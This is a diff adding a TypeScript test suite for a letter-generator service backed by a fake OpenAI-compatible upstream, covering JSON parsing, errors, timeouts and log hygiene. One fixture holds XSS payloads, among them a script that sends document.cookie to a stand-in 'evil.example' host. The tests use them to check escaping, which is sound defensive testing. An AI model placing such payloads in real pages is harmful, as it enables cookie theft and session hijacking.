@@ -1,0 +1,264 @@
+import assert from 'node:assert/strict';
+import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { after, before, describe, it } from 'node:test';
+
+import { contractBreach, startServer, type Letter, type RunningServer } from './helpers.ts';
+
+const GENERATE = '/updated_application_generator_new_prompt';
+const API_KEY = 'sk-local-test-4f1c9e';
+
+const GOOD_LETTER = {
+  paragraphs: [
+    '{{Your Name}}\n{{Your Address}}',
+    '{{Date}}',
+    'Dear {{Manager Name}},',
+    'I would like to request leave from {{Start Date}} to {{End Date}} for my sister’s wedding.',
+    'Yours sincerely,\n{{Your Name}}',
+  ],
+  fields: [
+    { name: 'Your Name', example: 'Jane Doe' },
+    { name: 'Your Address', example: '12 High Street' },
+    { name: 'Date', example: '1 May 2026' },
+    { name: 'manager name', example: 'Mr Smith' },
+    { name: 'Start Date', example: '4 May' },
+    { name: 'End Date', example: '8 May' },
+    { name: 'Never Used', example: 'nothing' },
+  ],
+};
+
+type Behaviour = (request: IncomingMessage, response: ServerResponse) => void;
+
+function completion(content: string): string {
+  return JSON.stringify({
+    id: 'c1',
+    object: 'chat.completion',
+    choices: [{ index: 0, message: { role: 'assistant', content } }],
+  });
+}
+
+function answer(content: string): Behaviour {
+  return (_request, response) => {
+    response.writeHead(200, { 'content-type': 'application/json' });
+    response.end(completion(content));
+  };
+}
+
+const BEHAVIOURS: Record<string, Behaviour> = {
+  good: answer(JSON.stringify(GOOD_LETTER)),
+  fenced: answer(`Here is the letter:\n\`\`\`json\n${JSON.stringify(GOOD_LETTER)}\n\`\`\``),
+  prose: answer('Dear Sir, I would like to request leave. Yours sincerely.'),
+  wrongShape: answer(JSON.stringify({ letter: '<p>Dear Sir</p>', filledInputs: [] })),
+  script: answer(
+    JSON.stringify({
+      paragraphs: [
+        'Dear {{Recipient Name}},',
+        '<script>fetch("https://evil.example/"+document.cookie)</script><b onclick="x()">Bold</b> & ***[Injected]***',
+        '{{<img src=x onerror=alert(1)>}}',
+      ],
+      fields: [{ name: 'Recipient Name', example: '<script>alert(1)</script>' }],
+    }),
+  ),
+  appMarkers: answer(
+    JSON.stringify({
+      paragraphs: ['Dear ***[Recipient Name]***,', 'From {{Start Date}} to {{End Date}}.'],
+    }),
+  ),
+  status500: (_request, response) => {
+    response.writeHead(500, { 'content-type': 'application/json' });
+    response.end('{"error": "model crashed"}');
+  },
+  notJson: (_request, response) => {
+    response.writeHead(200, { 'content-type': 'text/html' });
+    response.end('<html>502 Bad Gateway</html>');
+  },
+  slow: (_request, response) => {
+    const timer = setTimeout(() => {
+      response.writeHead(200, { 'content-type': 'application/json' });
+      response.end(completion(JSON.stringify(GOOD_LETTER)));
+    }, 3000);
+    response.on('close', () => clearTimeout(timer));
+  },
+};
+
+interface SeenRequest {
+  url: string;
+  authorization: string | undefined;
+  body: {
+    model: string;
+    response_format?: { type: string };
+    messages: { role: string; content: string }[];
+  };
+}
+
+let fake: Server;
+let fakeUrl: string;
+const seen: SeenRequest[] = [];
+const servers = new Map<string, RunningServer>();
+
+async function serviceFor(
+  behaviour: string,
+  apiKey: string | null = API_KEY,
+): Promise<RunningServer> {
+  const key = `${behaviour}:${apiKey ?? ''}`;
+  let service = servers.get(key);
+  if (!service) {
+    service = await startServer({
+      upstream: {
+        baseUrl: `${fakeUrl}/${behaviour}/v1/`,
+        model: 'test-model',
+        apiKey: apiKey ?? undefined,
+        timeoutMs: 400,
+      },
+    });
+    servers.set(key, service);
+  }
+  return service;
+}
+
+before(async () => {
+  fake = createServer((request, response) => {
+    let raw = '';
+    request.on('data', (chunk: Buffer) => {
+      raw += chunk.toString('utf8');
+    });
+    request.on('end', () => {
+      seen.push({
+        url: request.url ?? '',
+        authorization: request.headers.authorization,
+        body: JSON.parse(raw) as SeenRequest['body'],
+      });
+      const behaviour = BEHAVIOURS[(request.url ?? '').split('/')[1] ?? ''];
+      if (behaviour) behaviour(request, response);
+      else response.writeHead(404).end();
+    });
+  });
+  await new Promise<void>((resolve) => fake.listen(0, '127.0.0.1', resolve));
+  fakeUrl = `http://127.0.0.1:${(fake.address() as AddressInfo).port}`;
+});
+
+after(async () => {
+  await Promise.all([...servers.values()].map((service) => service.close()));
+  fake.closeAllConnections();
+  await new Promise<void>((resolve) => fake.close(() => resolve()));
+});
+
+async function generate(behaviour: string, language = 'English'): Promise<Response> {
+  const service = await serviceFor(behaviour);
+  return service.post(GENERATE, {
+    description: 'Leave application for my sister’s wedding',
+    language,
+  });
+}
+
+async function expectLetter(behaviour: string, language?: string): Promise<Letter> {
+  const response = await generate(behaviour, language);
+  const text = await response.text();
+  assert.equal(response.status, 200, text);
+  const body = JSON.parse(text) as Letter;
+  assert.equal(contractBreach(body), null);
+  return body;
+}
+
+async function expectFailure(behaviour: string, status: number, code: string): Promise<void> {
+  const response = await generate(behaviour);
+  const text = await response.text();
+  assert.equal(response.status, status, text);
+  assert.equal((JSON.parse(text) as { error: { code: string } }).error.code, code);
+}
+
+describe('letters from an OpenAI-compatible upstream', () => {
+  it('asks for structured JSON in the chosen language and builds markers and labels itself', async () => {
+    const body = await expectLetter('good', 'Persian\n(Farsi)');
+    const request = seen.at(-1);
+    assert.equal(request?.url, '/good/v1/chat/completions');
+    assert.equal(request?.authorization, `Bearer ${API_KEY}`);
+    assert.equal(request?.body.model, 'test-model');
+    assert.deepEqual(request?.body.response_format, { type: 'json_object' });
+    assert.match(request?.body.messages[0]?.content ?? '', /Persian \(Farsi\)/);
+    assert.equal(request?.body.messages[1]?.content, 'Leave application for my sister’s wedding');
+
+    assert.deepEqual(body.filledInputs, [
+      { label: 'Enter Your Name', value: 'Jane Doe' },
+      { label: 'Enter Your Address', value: '12 High Street' },
+      { label: 'Enter Date', value: '1 May 2026' },
+      { label: 'Enter Manager Name', value: 'Mr Smith' },
+      { label: 'Enter Start Date', value: '4 May' },
+      { label: 'Enter End Date', value: '8 May' },
+    ]);
+    assert.ok(body.letter.startsWith('<p dir="rtl">***[Your Name]***<br>***[Your Address]***</p>'));
+    assert.ok(
+      body.letter.includes(
+        'leave from ***[Start Date]*** to ***[End Date]*** for my sister’s wedding.',
+      ),
+    );
+  });
+
+  it('takes JSON inside a Markdown fence, and the app’s own marker form', async () => {
+    await expectLetter('fenced');
+    const body = await expectLetter('appMarkers');
+    assert.deepEqual(
+      body.filledInputs.map((input) => input.label),
+      ['Enter Recipient Name', 'Enter Start Date', 'Enter End Date'],
+    );
+  });
+
+  it('escapes whatever markup the model writes, in the letter and in the examples', async () => {
+    const body = await expectLetter('script');
+    // the only tags are the server's own
+    assert.deepEqual([...new Set(body.letter.match(/<[^>]*>/g))].sort(), ['</p>', '<p>']);
+    assert.ok(body.letter.includes('&lt;script&gt;fetch('));
+    for (const input of body.filledInputs) assert.ok(!/[<>"&=]/.test(input.label), input.label);
+  });
+
+  it('sends no key when none is set', async () => {
+    const service = await serviceFor('good', null);
+    const response = await service.post(GENERATE, {
+      description: 'Leave application',
+      language: 'English',
+    });
+    assert.equal(response.status, 200);
+    assert.equal(seen.at(-1)?.authorization, undefined);
+  });
+
+  it('answers 502 when the upstream fails or answers with something that is not a letter', async () => {
+    await expectFailure('status500', 502, 'upstream_failed');
+    await expectFailure('notJson', 502, 'upstream_failed');
+    await expectFailure('prose', 502, 'upstream_failed');
+    await expectFailure('wrongShape', 502, 'upstream_failed');
+    await expectFailure('missing', 502, 'upstream_failed');
+  });
+
+  it('answers 502 when nothing listens at the upstream address', async () => {
+    const idle = createServer();
+    await new Promise<void>((resolve) => idle.listen(0, '127.0.0.1', resolve));
+    const { port } = idle.address() as AddressInfo;
+    await new Promise<void>((resolve) => idle.close(() => resolve()));
+    const service = await startServer({
+      upstream: { baseUrl: `http://127.0.0.1:${port}/v1`, model: 'm', timeoutMs: 2000 },
+    });
+    try {
+      const response = await service.post(GENERATE, {
+        description: 'Leave application',
+        language: 'English',
+      });
+      assert.equal(response.status, 502);
+    } finally {
+      await service.close();
+    }
+  });
+
+  it('answers 504 when the upstream is slower than its time limit', async () => {
+    const started = Date.now();
+    await expectFailure('slow', 504, 'upstream_timeout');
+    assert.ok(Date.now() - started < 2500, 'gave up at the time limit');
+  });
+
+  it('never writes the API key or the prompt to the log', async () => {
+    await expectFailure('status500', 502, 'upstream_failed');
+    const logs = [...servers.values()].flatMap((service) => service.logs).join('');
+    assert.ok(logs.includes(GENERATE), 'requests are logged');
+    assert.ok(!logs.includes(API_KEY));
+    assert.ok(!logs.includes('sister'));
+  });
+});
